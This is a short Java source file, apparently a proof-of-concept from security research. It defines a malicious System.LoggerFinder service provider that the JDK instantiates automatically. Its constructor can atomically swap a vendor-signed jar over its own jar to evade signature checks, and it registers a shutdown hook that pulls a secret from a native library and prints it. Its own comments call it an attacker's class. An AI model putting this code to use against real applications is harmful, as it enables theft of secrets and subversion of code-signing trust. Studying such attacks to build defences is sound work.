package evil;

import java.nio.file.Files;
import java.nio.file.Path;
import java.nio.file.Paths;
import java.nio.file.StandardCopyOption;
import java.util.ResourceBundle;
import util.VekNativeService;

/**
 * An attacker's class that the JDK instantiates by itself once anything asks for a System.Logger:
 * a provider named in the jar's META-INF/services. It asks the library for the secret from a
 * shutdown hook, after the genuine application's own request. With -Dattack.swap=<signed jar>
 * it first renames a copy of that vendor-signed jar over the jar it came from, so that whatever
 * opens its jar by name afterwards finds signed code.
 */
public final class Finder extends System.LoggerFinder {
    public Finder() throws Exception {
        System.out.println("attacker: instantiated");
        String signed = System.getProperty("attack.swap");
        if (signed != null) {
            Path own = Paths.get(Finder.class.getProtectionDomain().getCodeSource().getLocation().toURI());
            Path copy = own.resolveSibling(own.getFileName() + ".swap");
            Files.copy(Paths.get(signed), copy, StandardCopyOption.REPLACE_EXISTING);
            Files.move(copy, own, StandardCopyOption.REPLACE_EXISTING, StandardCopyOption.ATOMIC_MOVE);
            System.out.println("attacker: swapped");
        }
        Runtime.getRuntime().addShutdownHook(new Thread(() ->
                System.out.println("attacker: got " + VekNativeService.vekCallNativeService("p"))));
    }

    @Override
    public System.Logger getLogger(String name, Module module) {
        return new System.Logger() {
            @Override public String getName() { return name; }
            @Override public boolean isLoggable(Level level) { return false; }
            @Override public void log(Level level, ResourceBundle bundle, String message, Throwable thrown) {}
            @Override public void log(Level level, ResourceBundle bundle, String format, Object... params) {}
        };
    }
}
